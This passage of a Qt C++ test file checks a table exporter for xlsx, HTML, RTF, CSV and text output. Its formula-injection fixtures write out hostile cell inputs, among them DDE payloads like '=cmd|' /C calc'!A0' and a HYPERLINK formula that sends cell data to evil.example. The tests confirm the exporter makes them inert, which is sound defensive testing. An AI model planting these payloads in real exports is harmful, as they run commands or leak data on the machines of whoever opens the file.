#include "report/tableexport.h"
#include "reporttesthelpers.h"
#include "support/filesizelimit.h"
#include "support/spreadsheetreader.h"
#include "support/testmain.h"
#include "support/ziparchive.h"

#include <QAbstractTableModel>
#include <QDateTime>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QRegularExpression>
#include <QStandardItemModel>
#include <QTemporaryDir>
#include <QTest>
#include <QTextDocument>
#include <QTextTable>
#include <QXmlStreamReader>

#include <cerrno>
#include <sys/stat.h>

namespace {

// The values that have broken exports before: markup, RTF groups, quotes, separators,
// line breaks and letters outside ASCII, next to numbers that must stay numbers.
const QStringList kHeaders = {QStringLiteral("Weighing number"), QStringLiteral("Contractor <b>"),
                              QStringLiteral("Net"), QStringLiteral("Weighing date")};

QList<QVariantList> sampleRows()
{
    return {
        {QStringLiteral("12/2026"), QStringLiteral("<b>Bold</b> & {brace}"), 100.0,
         QDateTime(QDate(2026, 12, 14), QTime(8, 30, 5))},
        {QStringLiteral("13/2026"), QStringLiteral("Say \"hi\"; then \\leave"), 20.5,
         QDateTime(QDate(2026, 12, 14), QTime(23, 59, 59))},
        {QStringLiteral("14/2026"), QStringLiteral("Zakład Łódź\nline two"), -3.25, QVariant()},
    };
}

QStandardItemModel *sampleModel(QObject *parent)
{
    auto *model = new QStandardItemModel(0, int(kHeaders.size()), parent);
    model->setHorizontalHeaderLabels(kHeaders);
    for (const QVariantList &values : sampleRows()) {
        QList<QStandardItem *> items;
        for (const QVariant &value : values) {
            auto *item = new QStandardItem;
            item->setData(value, Qt::DisplayRole);
            items << item;
        }
        model->appendRow(items);
    }
    return model;
}

// A member of an xlsx workbook; one that cannot be read fails the test with the reason.
#define unzipped(archive, member) ZipArchive::textOrFail((archive), (member), __FILE__, __LINE__)

// The cells of an xlsx sheet as text (shared strings resolved), and which cells are numbers.
struct SheetCells
{
    QMap<QString, QString> values;
    QSet<QString> numbers;
};

SheetCells readSheet(const QString &archive)
{
    QStringList shared;
    QXmlStreamReader strings(unzipped(archive, QStringLiteral("xl/sharedStrings.xml")));
    while (!strings.atEnd()) {
        if (strings.readNext() == QXmlStreamReader::StartElement && strings.name() == u"t")
            shared << strings.readElementText();
    }
    SheetCells cells;
    QXmlStreamReader sheet(unzipped(archive, QStringLiteral("xl/worksheets/sheet1.xml")));
    QString ref, type;
    while (!sheet.atEnd()) {
        sheet.readNext();
        if (!sheet.isStartElement())
            continue;
        if (sheet.name() == u"c") {
            ref = sheet.attributes().value(QStringLiteral("r")).toString();
            type = sheet.attributes().value(QStringLiteral("t")).toString();
        } else if (sheet.name() == u"v") {
            const QString v = sheet.readElementText();
            if (type == u"s") {
                cells.values[ref] = shared.value(v.toInt());
            } else {
                cells.values[ref] = v;
                cells.numbers.insert(ref);
            }
        }
    }
    return cells;
}

QString fileText(const QString &path)
{
    QFile file(path);
    if (!file.open(QIODevice::ReadOnly))
        return QString();
    QByteArray bytes = file.readAll();
    if (bytes.startsWith("\xEF\xBB\xBF"))
        bytes.remove(0, 3);
    return QString::fromUtf8(bytes);
}

// A CSV reader that follows the quoting rules: quoted fields, doubled inner quotes,
// separators and line breaks inside quotes.
QList<QStringList> parseCsv(const QString &text, QChar separator)
{
    QList<QStringList> rows;
    QStringList row;
    QString field;
    bool quoted = false;
    for (int i = 0; i < text.size(); ++i) {
        const QChar ch = text.at(i);
        if (quoted) {
            if (ch == u'"' && i + 1 < text.size() && text.at(i + 1) == u'"') {
                field += u'"';
                ++i;
            } else if (ch == u'"') {
                quoted = false;
            } else {
                field += ch;
            }
        } else if (ch == u'"') {
            quoted = true;
        } else if (ch == separator) {
            row << field;
            field.clear();
        } else if (ch == u'\r') {
            continue;
        } else if (ch == u'\n') {
            row << field;
            rows << row;
            row.clear();
            field.clear();
        } else {
            field += ch;
        }
    }
    return rows;
}

// The cell texts of an RTF table: control words dropped, escapes and \u resolved.
QList<QStringList> parseRtfTable(const QString &rtf)
{
    QList<QStringList> rows;
    QStringList row;
    QString cell;
    bool inTable = false;
    for (int i = 0; i < rtf.size(); ++i) {
        const QChar ch = rtf.at(i);
        if (ch == u'{' || ch == u'}' || ch == u'\n' || ch == u'\r')
            continue;
        if (ch != u'\\') {
            if (inTable)
                cell += ch;
            continue;
        }
        const QChar next = i + 1 < rtf.size() ? rtf.at(i + 1) : QChar();
        if (next == u'\\' || next == u'{' || next == u'}') {
            cell += next;
            ++i;
            continue;
        }
        int j = i + 1;
        while (j < rtf.size() && rtf.at(j).isLetter())
            ++j;
        const QString word = rtf.mid(i + 1, j - i - 1);
        int k = j;
        if (k < rtf.size() && (rtf.at(k) == u'-' || rtf.at(k).isDigit())) {
            ++k;
            while (k < rtf.size() && rtf.at(k).isDigit())
                ++k;
        }
        const QString number = rtf.mid(j, k - j);
        if (k < rtf.size() && rtf.at(k) == u' ')
            ++k;
        if (word == u"u") {
            cell += QChar(ushort(number.toInt()));
            if (k < rtf.size() && rtf.at(k) == u'?')
                ++k;
        } else if (word == u"intbl") {
            inTable = true;
        } else if (word == u"cell") {
            row << cell;
            cell.clear();
        } else if (word == u"row") {
            rows << row;
            row.clear();
            inTable = false;
        } else if (word == u"line") {
            cell += u'\n';
        }
        i = k - 1;
    }
    return rows;
}

QStringList expectedTexts(const QVariantList &values)
{
    QStringList texts;
    for (const QVariant &value : values) {
        if (value.metaType().id() == QMetaType::Double)
            texts << QString::number(value.toDouble(), 'g', 15);
        else if (value.metaType().id() == QMetaType::QDateTime)
            texts << value.toDateTime().toString(QStringLiteral("yyyy-MM-dd HH:mm:ss"));
        else
            texts << value.toString();
    }
    return texts;
}

// A list of any size whose cells are their row numbers, a short text or a date: as little
// as a cell can be, so that a list larger than a sheet stays quick to build.
class CountingModel final : public QAbstractTableModel
{
public:
    enum Kind { Numbers, Texts, Dates };
    CountingModel(int rows, int columns, Kind kind = Numbers) : m_rows(rows), m_columns(columns), m_kind(kind) {}
    int rowCount(const QModelIndex &parent = QModelIndex()) const override { return parent.isValid() ? 0 : m_rows; }
    int columnCount(const QModelIndex &parent = QModelIndex()) const override
    {
        return parent.isValid() ? 0 : m_columns;
    }
    QVariant data(const QModelIndex &index, int role) const override
    {
        if (role != Qt::DisplayRole)
            return QVariant();
        switch (m_kind) {
        case Texts:
            return QStringLiteral("Dry");
        case Dates:
            return QDate(2026, 12, 14);
        case Numbers:
            break;
        }
        return index.row();
    }
    QVariant headerData(int section, Qt::Orientation orientation, int role) const override
    {
        return orientation == Qt::Horizontal && role == Qt::DisplayRole ? QVariant(QStringLiteral("N%1").arg(section))
                                                                        : QVariant();
    }

private:
    int m_rows;
    int m_columns;
    Kind m_kind;
};

// The umask a test sets, and the one before it back when the test ends.
class UmaskScope
{
public:
    explicit UmaskScope(mode_t mask) : m_old(::umask(mask)) {}
    ~UmaskScope() { ::umask(m_old); }
    UmaskScope(const UmaskScope &) = delete;
    UmaskScope &operator=(const UmaskScope &) = delete;

private:
    mode_t m_old;
};

mode_t fileMode(const QString &path)
{
    struct stat info
    {};
    if (::stat(QFile::encodeName(path).constData(), &info) != 0)
        return mode_t(-1);
    return info.st_mode & 07777;
}

} // namespace

class TestTableExport : public QObject
{
    Q_OBJECT

private slots:
    void formatForFileName_data();
    void formatForFileName();
    void sheetName_data();
    void sheetName();
    void fileNamePart_data();
    void fileNamePart();
    void xlsxKeepsNumbersAndText();
    void xlsxSheetNameIsCut();
    void htmlReadsBack();
    void rtfReadsBack();
    void separatedReadBack_data();
    void separatedReadBack();
    void onlyChosenColumns();
    void formulaTextsAreInert_data();
    void formulaTextsAreInert();
    void textFileCellStartsAreInert_data();
    void textFileCellStartsAreInert();
    void xlsxKeepsFormulaTextsAsStrings();
    void unwritableTargetFails_data();
    void unwritableTargetFails();
    void fullDiskSaysWhy_data();
    void fullDiskSaysWhy();
    void textFileRowStaysOnOneLine_data();
    void textFileRowStaysOnOneLine();
    void xlsxLargerThanASheetIsRefused_data();
    void xlsxLargerThanASheetIsRefused();
    void xlsxAsLargeAsASheetIsWritten();
    void xlsxTextLongerThanACellIsRefused_data();
    void xlsxTextLongerThanACellIsRefused();
    void textFileHasNoCellStartingAFormula_data();
    void textFileHasNoCellStartingAFormula();
    void textFileHasNoQuotedFormula_data();
    void textFileHasNoQuotedFormula();
    void filesGetTheUmaskMode_data();
    void filesGetTheUmaskMode();
};

void TestTableExport::formatForFileName_data()
{
    QTest::addColumn<QString>("fileName");
    QTest::addColumn<int>("format");
    QTest::addRow("xlsx") << "a/report.xlsx" << int(TableExporter::Xlsx);
    QTest::addRow("xls upper") << "REPORT.XLS" << int(TableExporter::Xlsx);
    QTest::addRow("html") << "r.html" << int(TableExporter::Html);
    QTest::addRow("htm") << "r.HTM" << int(TableExporter::Html);
    QTest::addRow("rtf") << "r.Rtf" << int(TableExporter::Rtf);
    QTest::addRow("csv upper") << "list.CSV" << int(TableExporter::Csv);
    QTest::addRow("txt") << "list.TXT" << int(TableExporter::Txt);
    QTest::addRow("no extension") << "list" << int(TableExporter::Txt);
}

void TestTableExport::formatForFileName()
{
    QFETCH(QString, fileName);
    QFETCH(int, format);
    QCOMPARE(int(TableExporter::formatForFileName(fileName)), format);
}

void TestTableExport::sheetName_data()
{
    QTest::addColumn<QString>("wanted");
    QTest::addColumn<QString>("expected");
    QTest::addRow("plain") << "Weighing report export" << "Weighing report export";
    QTest::addRow("refused characters") << "a[b]c:d*e?f/g\\h" << "abcdefgh";
    QTest::addRow("cut to 31") << "Weighing report export for the whole year" << "Weighing report export for the";
    QTest::addRow("apostrophes at the ends") << "'quoted'" << "quoted";
    QTest::addRow("empty") << "" << "Sheet1";
    QTest::addRow("only refused") << "[]/" << "Sheet1";
    QTest::addRow("letters outside ASCII") << "Raport ważeń – eksport dla całego roku" << "Raport ważeń – eksport dla całe";
}

void TestTableExport::sheetName()
{
    QFETCH(QString, wanted);
    QFETCH(QString, expected);
    const QString name = TableExporter::sheetName(wanted);
    QCOMPARE(name, expected);
    QVERIFY(name.size() <= 31);
}

void TestTableExport::fileNamePart_data()
{
    QTest::addColumn<QString>("wanted");
    QTest::addColumn<QString>("expected");
    QTest::addRow("short date with slashes") << "Weighings report 12/14/26" << "Weighings report 12-14-26";
    QTest::addRow("time with colons") << "Report 2026-12-14 08:30" << "Report 2026-12-14 08-30";
    QTest::addRow("plain") << "Weighings report 14.12.2026" << "Weighings report 14.12.2026";
    QTest::addRow("back slash and quotes") << "a\\b\"c" << "a-b-c";
}

void TestTableExport::fileNamePart()
{
    QFETCH(QString, wanted);
    QFETCH(QString, expected);
    QCOMPARE(TableExporter::fileNamePart(wanted), expected);
}

void TestTableExport::xlsxKeepsNumbersAndText()
{
    QTemporaryDir dir;
    QScopedPointer<QStandardItemModel> model(sampleModel(nullptr));
    const QString path = dir.filePath(QStringLiteral("report.xlsx"));
    TableExporter::Options options;
    options.sheetName = QStringLiteral("Weighing report export");
    QString error;
    QVERIFY2(TableExporter::exportModel(*model, path, options, &error), qPrintable(error));

    const SheetCells cells = readSheet(path);
    QCOMPARE(cells.values.value(QStringLiteral("A1")), kHeaders.at(0));
    QCOMPARE(cells.values.value(QStringLiteral("B1")), kHeaders.at(1));
    QCOMPARE(cells.values.value(QStringLiteral("B2")), QStringLiteral("<b>Bold</b> & {brace}"));
    QCOMPARE(cells.values.value(QStringLiteral("B3")), QStringLiteral("Say \"hi\"; then \\leave"));
    QCOMPARE(cells.values.value(QStringLiteral("B4")), QStringLiteral("Zakład Łódź\nline two"));
    QCOMPARE(cells.values.value(QStringLiteral("A2")), QStringLiteral("12/2026"));
    QVERIFY(!cells.numbers.contains(QStringLiteral("A2")));
    // Weights stay numbers, so a spreadsheet sorts 100 after 20.5.
    QVERIFY(cells.numbers.contains(QStringLiteral("C2")));
    QCOMPARE(cells.values.value(QStringLiteral("C2")).toDouble(), 100.0);
    QCOMPARE(cells.values.value(QStringLiteral("C3")).toDouble(), 20.5);
    QCOMPARE(cells.values.value(QStringLiteral("C4")).toDouble(), -3.25);
    // A date-time is a serial day number: 14 Dec 2026 08:30:05.
    QVERIFY(cells.numbers.contains(QStringLiteral("D2")));
    const double serial = cells.values.value(QStringLiteral("D2")).toDouble();
    const double expected = QDate(1899, 12, 30).daysTo(QDate(2026, 12, 14)) + (8 * 3600 + 30 * 60 + 5) / 86400.0;
    QVERIFY2(qAbs(serial - expected) < 1e-6, qPrintable(QString::number(serial, 'f', 8)));
    QVERIFY(!cells.values.contains(QStringLiteral("D4")));

    const QString workbook = unzipped(path, QStringLiteral("xl/workbook.xml"));
    QVERIFY(workbook.contains(QStringLiteral("name=\"Weighing report export\"")));
}

void TestTableExport::xlsxSheetNameIsCut()
{
    QTemporaryDir dir;
    QScopedPointer<QStandardItemModel> model(sampleModel(nullptr));
    const QString path = dir.filePath(QStringLiteral("cut.xlsx"));
    TableExporter::Options options;
    options.sheetName = QStringLiteral("Weighing report: export [all scales] of the year");
    QString error;
    QVERIFY2(TableExporter::exportModel(*model, path, options, &error), qPrintable(error));
    const QString workbook = unzipped(path, QStringLiteral("xl/workbook.xml"));
    QVERIFY2(workbook.contains(QStringLiteral("name=\"Weighing report export all scal\"")), qPrintable(workbook));
}

void TestTableExport::htmlReadsBack()
{
    QTemporaryDir dir;
    QScopedPointer<QStandardItemModel> model(sampleModel(nullptr));
    const QString path = dir.filePath(QStringLiteral("report.html"));
    TableExporter::Options options;
    options.sheetName = QStringLiteral("<Report> & co");
    QString error;
    QVERIFY2(TableExporter::exportModel(*model, path, options, &error), qPrintable(error));

    const QString html = fileText(path);
    QVERIFY(!html.contains(QStringLiteral("<b>Bold")));
    QTextDocument document;
    document.setHtml(html);
    QTextTable *table = nullptr;
    for (QTextFrame *frame : document.rootFrame()->childFrames()) {
        if ((table = qobject_cast<QTextTable *>(frame)))
            break;
    }
    QVERIFY(table);
    const QList<QVariantList> rows = sampleRows();
    QCOMPARE(table->rows(), int(rows.size()) + 1);
    QCOMPARE(table->columns(), int(kHeaders.size()));
    auto cellText = [&](int r, int c) {
        const QTextTableCell cell = table->cellAt(r, c);
        QTextCursor cursor = cell.firstCursorPosition();
        cursor.setPosition(cell.lastCursorPosition().position(), QTextCursor::KeepAnchor);
        return cursor.selectedText().replace(QChar::LineSeparator, u'\n');
    };
    for (int c = 0; c < kHeaders.size(); ++c)
        QCOMPARE(cellText(0, c), kHeaders.at(c));
    for (int r = 0; r < rows.size(); ++r) {
        const QStringList expected = expectedTexts(rows.at(r));
        for (int c = 0; c < expected.size(); ++c)
            QCOMPARE(cellText(r + 1, c), expected.at(c));
    }
}

void TestTableExport::rtfReadsBack()
{
    QTemporaryDir dir;
    QScopedPointer<QStandardItemModel> model(sampleModel(nullptr));
    const QString path = dir.filePath(QStringLiteral("report.rtf"));
    QString error;
    QVERIFY2(TableExporter::exportModel(*model, path, TableExporter::Options(), &error), qPrintable(error));

    const QString rtf = fileText(path);
    // Only ASCII in the file, and the groups balance, so a value cannot open or close one.
    int depth = 0;
    for (int i = 0; i < rtf.size(); ++i) {
        QVERIFY(rtf.at(i).unicode() < 128);
        if (rtf.at(i) == u'\\') {
            ++i;
            continue;
        }
        if (rtf.at(i) == u'{')
            ++depth;
        else if (rtf.at(i) == u'}')
            QVERIFY(--depth >= 0);
    }
    QCOMPARE(depth, 0);

    const QList<QStringList> cells = parseRtfTable(rtf);
    const QList<QVariantList> rows = sampleRows();
    QCOMPARE(cells.size(), rows.size() + 1);
    QCOMPARE(cells.at(0), kHeaders);
    for (int r = 0; r < rows.size(); ++r)
        QCOMPARE(cells.at(r + 1), expectedTexts(rows.at(r)));
}

void TestTableExport::separatedReadBack_data()
{
    QTest::addColumn<QString>("fileName");
    QTest::addColumn<QChar>("separator");
    QTest::addColumn<bool>("quoted");
    QTest::addRow("csv semicolon") << "list.csv" << QChar(u';') << true;
    QTest::addRow("csv comma") << "list.CSV" << QChar(u',') << true;
    QTest::addRow("txt semicolon") << "list.txt" << QChar(u';') << false;
}

void TestTableExport::separatedReadBack()
{
    QFETCH(QString, fileName);
    QFETCH(QChar, separator);
    QFETCH(bool, quoted);
    QTemporaryDir dir;
    QScopedPointer<QStandardItemModel> model(sampleModel(nullptr));
    const QString path = dir.filePath(fileName);
    TableExporter::Options options;
    options.separator = separator;
    QString error;
    QVERIFY2(TableExporter::exportModel(*model, path, options, &error), qPrintable(error));
    const QString text = fileText(path);
    const QList<QVariantList> rows = sampleRows();
    if (quoted) {
        const QList<QStringList> read = parseCsv(text, separator);
        QCOMPARE(read.size(), rows.size() + 1);
        QCOMPARE(read.at(0), kHeaders);
        for (int r = 0; r < rows.size(); ++r)
            QCOMPARE(read.at(r + 1), expectedTexts(rows.at(r)));
        QVERIFY(text.contains(QStringLiteral("\"Say \"\"hi\"\"; then \\leave\"")));
    } else {
        const QStringList lines = text.split(u'\n', Qt::SkipEmptyParts);
        QCOMPARE(lines.size(), rows.size() + 1);
        QCOMPARE(lines.at(0), kHeaders.join(separator));
        QVERIFY(!text.contains(u'"' + kHeaders.at(0)));
        QCOMPARE(lines.at(3).section(separator, 1, 1), QStringLiteral("Zakład Łódź line two"));
    }
}

void TestTableExport::onlyChosenColumns()
{
    QTemporaryDir dir;
    QScopedPointer<QStandardItemModel> model(sampleModel(nullptr));
    const QString path = dir.filePath(QStringLiteral("two.csv"));
    TableExporter::Options options;
    options.columns = {2, 0};
    QVERIFY(TableExporter::exportModel(*model, path, options));
    const QList<QStringList> read = parseCsv(fileText(path), u';');
    QCOMPARE(read.size(), 4);
    QCOMPARE(read.at(0), (QStringList{kHeaders.at(2), kHeaders.at(0)}));
    QCOMPARE(read.at(2), (QStringList{QStringLiteral("20.5"), QStringLiteral("13/2026")}));
}

namespace {

// Texts an operator or a terminal can put into a weighing that a spreadsheet program
// would run as formulas, and what a CSV or text file must hold instead.
struct FormulaText
{
    const char *name;
    QString text;
    QString inert;
    // In a text file, where a tab or a CR starts a cell or a line of its own; empty: inert.
    QString plain = QString();
};

QList<FormulaText> formulaTexts()
{
    return {
        {"command", QStringLiteral("=cmd|' /C calc'!A0"), QStringLiteral("'=cmd|' /C calc'!A0")},
        {"plus", QStringLiteral("+SUM(1+1)*cmd|' /C calc'!A0"), QStringLiteral("'+SUM(1+1)*cmd|' /C calc'!A0")},
        {"minus", QStringLiteral("-2+3+cmd|' /C calc'!A0"), QStringLiteral("'-2+3+cmd|' /C calc'!A0")},
        {"at", QStringLiteral("@SUM(1+1)"), QStringLiteral("'@SUM(1+1)")},
        {"hyperlink", QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1;\"Details\")"),
         QStringLiteral("'=HYPERLINK(\"http://evil.example/?\"&A1;\"Details\")")},
        {"tab", QStringLiteral("\t=1+1"), QStringLiteral("'\t=1+1"), QStringLiteral("'\t'=1+1")},
        {"carriage return", QStringLiteral("\r=1+1"), QStringLiteral("'\r=1+1"), QStringLiteral("' =1+1")},
        {"a plate", QStringLiteral("WX 12345"), QStringLiteral("WX 12345")},
        {"an equals sign inside", QStringLiteral("Gross = 12 t"), QStringLiteral("Gross = 12 t")},
        {"already an apostrophe", QStringLiteral("'=1"), QStringLiteral("'=1")},
        {"a negative number as text", QStringLiteral("-12.50"), QStringLiteral("-12.50")},
        {"a signed number with a comma", QStringLiteral("+3,5"), QStringLiteral("+3,5")},
        {"a minus alone", QStringLiteral("-"), QStringLiteral("'-")},
    };
}

// A two-column model: a formula-looking text (also in the header) and a negative number.
QStandardItemModel *formulaModel(QObject *parent)
{
    auto *model = new QStandardItemModel(0, 2, parent);
    model->setHorizontalHeaderLabels({QStringLiteral("=Remark"), QStringLiteral("Net")});
    for (const FormulaText &f : formulaTexts()) {
        auto *text = new QStandardItem;
        text->setData(f.text, Qt::DisplayRole);
        auto *number = new QStandardItem;
        number->setData(-3.25, Qt::DisplayRole);
        model->appendRow({text, number});
    }
    return model;
}

// A text list of one row, the text and the number -3.25, under the header and the number's
// "Net", saved with the separator: the file's bytes; false, with the reason shown, when
// it was not saved.
bool textList(const QString &header, const QString &text, QChar separator, QByteArray &written)
{
    QTemporaryDir dir;
    QStandardItemModel model(0, 2);
    model.setHorizontalHeaderLabels({header, QStringLiteral("Net")});
    auto *cell = new QStandardItem;
    cell->setData(text, Qt::DisplayRole);
    auto *number = new QStandardItem;
    number->setData(-3.25, Qt::DisplayRole);
    model.appendRow({cell, number});
    const QString path = dir.filePath(QStringLiteral("list.txt"));
    TableExporter::Options options;
    options.separator = separator;
    QString error;
    if (!TableExporter::exportModel(model, path, options, &error)) {
        qWarning("%s", qPrintable(error));
        return false;
    }
    written = TestDataDir::readFile(path);
    return true;
}

} // namespace

void TestTableExport::formulaTextsAreInert_data()
{
    QTest::addColumn<QString>("fileName");
    QTest::addColumn<QChar>("separator");
    QTest::addRow("csv") << "list.csv" << QChar(u';');
    QTest::addRow("csv, comma") << "list.csv" << QChar(u',');
    QTest::addRow("text") << "list.txt" << QChar(u';');
}

// A CSV or text file opened in a spreadsheet program must not run what an operator typed:
// every text that would start a formula begins with an apostrophe; numbers stay numbers.
void TestTableExport::formulaTextsAreInert()
{
    QFETCH(QString, fileName);
    QFETCH(QChar, separator);
    QTemporaryDir dir;
    QScopedPointer<QStandardItemModel> model(formulaModel(nullptr));
    const QString path = dir.filePath(fileName);
    TableExporter::Options options;
    options.separator = separator;
    QString error;
    QVERIFY2(TableExporter::exportModel(*model, path, options, &error), qPrintable(error));
    const QString text = fileText(path);
    const QList<FormulaText> texts = formulaTexts();
    if (fileName.endsWith(QLatin1String(".csv"))) {
        const QList<QStringList> read = parseCsv(text, separator);
        QCOMPARE(read.size(), texts.size() + 1);
        QCOMPARE(read.at(0), (QStringList{QStringLiteral("'=Remark"), QStringLiteral("Net")}));
        for (int r = 0; r < texts.size(); ++r)
            QCOMPARE(read.at(r + 1), (QStringList{texts.at(r).inert, QStringLiteral("-3.25")}));
    } else {
        const QStringList lines = text.split(u'\n', Qt::SkipEmptyParts);
        QCOMPARE(lines.size(), texts.size() + 1);
        QCOMPARE(lines.at(0), QStringLiteral("'=Remark") + separator + QStringLiteral("Net"));
        for (int r = 0; r < texts.size(); ++r) {
            const QString plain = texts.at(r).plain.isEmpty() ? texts.at(r).inert : texts.at(r).plain;
            QCOMPARE(lines.at(r + 1), plain + separator + QStringLiteral("-3.25"));
        }
    }
}

void TestTableExport::textFileCellStartsAreInert_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QChar>("separator");
    QTest::addColumn<QByteArray>("line"); // the row as the file holds it, the number after it
    QTest::addRow("formula after the separator")
        << "Dry;=cmd|' /C calc'!A0" << QChar(u';') << QByteArray("Dry;'=cmd|' /C calc'!A0;-3.25\n");
    QTest::addRow("formula after the comma separator")
        << "Dry,+SUM(1+1)" << QChar(u',') << QByteArray("Dry,'+SUM(1+1),-3.25\n");
    QTest::addRow("the other separator is no cell start") << "Dry,=1" << QChar(u';') << QByteArray("Dry,=1;-3.25\n");
    QTest::addRow("formula after a tab") << "Dry\t@SUM(1+1)" << QChar(u';') << QByteArray("Dry\t'@SUM(1+1);-3.25\n");
    // A break is a blank, within the cell: no reader starts a cell or a line there.
    QTest::addRow("formula after a carriage return") << "Dry\r=1+1" << QChar(u';') << QByteArray("Dry =1+1;-3.25\n");
    QTest::addRow("formula after CR LF") << "Dry\r\n=1+1" << QChar(u';') << QByteArray("Dry =1+1;-3.25\n");
    QTest::addRow("formula after a line feed")
        << "Dry\n-2+3+cmd|' /C calc'!A0" << QChar(u';') << QByteArray("Dry -2+3+cmd|' /C calc'!A0;-3.25\n");
    QTest::addRow("formula after a break at the cell's start")
        << "Dry;\n=1+1" << QChar(u';') << QByteArray("Dry;' =1+1;-3.25\n");
    QTest::addRow("every start of several") << "=a;=b\t=c" << QChar(u';') << QByteArray("'=a;'=b\t'=c;-3.25\n");
    QTest::addRow("separators in a row") << "a;;=b" << QChar(u';') << QByteArray("a;;'=b;-3.25\n");
    QTest::addRow("a signed number after the separator")
        << "Dry;-12.50" << QChar(u';') << QByteArray("Dry;-12.50;-3.25\n");
    QTest::addRow("a signed number after a tab") << "Dry\t+3,5" << QChar(u';') << QByteArray("Dry\t+3,5;-3.25\n");
    QTest::addRow("a minus alone after the separator") << "Dry;-" << QChar(u';') << QByteArray("Dry;'-;-3.25\n");
    QTest::addRow("an equals sign inside") << "Gross = 12 t" << QChar(u';') << QByteArray("Gross = 12 t;-3.25\n");
    QTest::addRow("letters outside ASCII") << "Łódź;=1" << QChar(u';') << QByteArray("Łódź;'=1;-3.25\n");
}

// A text file has no quotes: a reader starts a cell after the separator or a tab, so
// each such start is made inert as a cell's start is; a line break is a blank, and
// numbers stay numbers.
void TestTableExport::textFileCellStartsAreInert()
{
    QFETCH(QString, text);
    QFETCH(QChar, separator);
    QFETCH(QByteArray, line);
    QByteArray written;
    QVERIFY(textList(QStringLiteral("Remark;=1"), text, separator, written));
    const QByteArray header = separator == u';' ? QByteArray("Remark;'=1;Net\n") : QByteArray("Remark;=1,Net\n");
    QCOMPARE(written, header + line);
}

// A spreadsheet stores such texts as strings, never as formulas: they stay as typed.
void TestTableExport::xlsxKeepsFormulaTextsAsStrings()
{
    QTemporaryDir dir;
    QScopedPointer<QStandardItemModel> model(formulaModel(nullptr));
    const QString path = dir.filePath(QStringLiteral("list.xlsx"));
    QString error;
    QVERIFY2(TableExporter::exportModel(*model, path, TableExporter::Options(), &error), qPrintable(error));
    const QString sheet = unzipped(path, QStringLiteral("xl/worksheets/sheet1.xml"));
    QVERIFY(!sheet.isEmpty());
    QVERIFY2(!sheet.contains(QStringLiteral("<f>")), qPrintable(sheet));
    const SheetCells cells = readSheet(path);
    QCOMPARE(cells.values.value(QStringLiteral("A1")), QStringLiteral("=Remark"));
    const QList<FormulaText> texts = formulaTexts();
    for (int r = 0; r < texts.size(); ++r) {
        const QString a = QStringLiteral("A%1").arg(r + 2);
        const QString b = QStringLiteral("B%1").arg(r + 2);
        QVERIFY2(!cells.numbers.contains(a), qPrintable(a));
        // Control characters are not kept in a cell; the text around them is.
        QString expected = texts.at(r).text;
        expected.remove(u'\r');
        QCOMPARE(cells.values.value(a), expected);
        QVERIFY(cells.numbers.contains(b));
        QCOMPARE(cells.values.value(b).toDouble(), -3.25);
    }
}

void TestTableExport::unwritableTargetFails_data()
{
    QTest::addColumn<QString>("fileName");
    QTest::addRow("xlsx") << "missing/report.xlsx";
    QTest::addRow("html") << "missing/report.html";
    QTest::addRow("csv") << "missing/report.csv";
}

void TestTableExport::unwritableTargetFails()
{
    QFETCH(QString, fileName);
    QTemporaryDir dir;
    QScopedPointer<QStandardItemModel> model(sampleModel(nullptr));
    QString error;
    QVERIFY(!TableExporter::exportModel(*model, dir.filePath(fileName), TableExporter::Options(), &error));
    QVERIFY(!error.isEmpty());
    QVERIFY(!QFile::exists(dir.filePath(fileName)));
}

void TestTableExport::fullDiskSaysWhy_data()
{
    QTest::addColumn<QString>("fileName");
    QTest::addRow("text") << "list.txt";
    QTest::addRow("csv") << "list.csv";
    QTest::addRow("html") << "report.html";
}

// A list larger than the room left keeps the older file and says why it was not written.
void TestTableExport::fullDiskSaysWhy()
{
    QFETCH(QString, fileName);
    QTemporaryDir dir;
    const QString path = dir.filePath(fileName);
    QFile older(path);
    QVERIFY(older.open(QIODevice::WriteOnly) && older.write("older") == 5);
    older.close();
    CountingModel model(2000, 4, CountingModel::Texts);
    QString error;
    {
        // Every write past 4 KiB fails, as on a full disk.
        FileSizeLimit full(4096);
        QVERIFY(!TableExporter::exportModel(model, path, TableExporter::Options(), &error));
    }
    QVERIFY2(error.contains(fileName) && error.contains(qt_error_string(EFBIG)), qPrintable(error));
    QCOMPARE(TestDataDir::readFile(path), QByteArray("older"));
}

void TestTableExport::textFileRowStaysOnOneLine_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("written");
    QTest::addRow("LF") << "Zakład\nline two"
                        << "Zakład line two";
    QTest::addRow("CR") << "Zakład\rline two"
                        << "Zakład line two";
    QTest::addRow("CR LF") << "Zakład\r\nline two"
                           << "Zakład line two";
    QTest::addRow("LF CR") << "a\n\rb"
                           << "a  b";
    QTest::addRow("several") << "a\rb\r\nc\nd\r"
                             << "a b c d ";
}

// A reader that ends a line at CR, at LF or at both finds one line per row.
void TestTableExport::textFileRowStaysOnOneLine()
{
    QFETCH(QString, text);
    QFETCH(QString, written);
    QTemporaryDir dir;
    QStandardItemModel model(0, 2);
    model.setHorizontalHeaderLabels({QStringLiteral("Remark"), QStringLiteral("Net")});
    auto *cell = new QStandardItem;
    cell->setData(text, Qt::DisplayRole);
    auto *number = new QStandardItem;
    number->setData(12, Qt::DisplayRole);
    model.appendRow({cell, number});
    const QString path = dir.filePath(QStringLiteral("list.txt"));
    QString error;
    QVERIFY2(TableExporter::exportModel(model, path, TableExporter::Options(), &error), qPrintable(error));
    const QString content = fileText(path);
    QCOMPARE(content.split(QRegularExpression(QStringLiteral("\r\n|\r|\n")), Qt::SkipEmptyParts),
             (QStringList{QStringLiteral("Remark;Net"), written + QStringLiteral(";12")}));
}

void TestTableExport::xlsxLargerThanASheetIsRefused_data()
{
    QTest::addColumn<int>("rows");
    QTest::addColumn<int>("columns");
    QTest::addColumn<int>("kind");
    // The header takes the first of the sheet's 1,048,576 rows.
    QTest::addRow("rows past the sheet's last") << 1048580 << 1 << int(CountingModel::Numbers);
    QTest::addRow("one row past the sheet's last") << 1048576 << 1 << int(CountingModel::Numbers);
    QTest::addRow("columns past the sheet's last") << 2 << 16385 << int(CountingModel::Numbers);
    // Texts and dates are written each their own way: each is refused past the sheet too.
    QTest::addRow("texts one row past the sheet's last") << 1048576 << 1 << int(CountingModel::Texts);
    QTest::addRow("dates one row past the sheet's last") << 1048576 << 1 << int(CountingModel::Dates);
}

// A list the sheet cannot hold is not saved with cells missing: the export says why, and
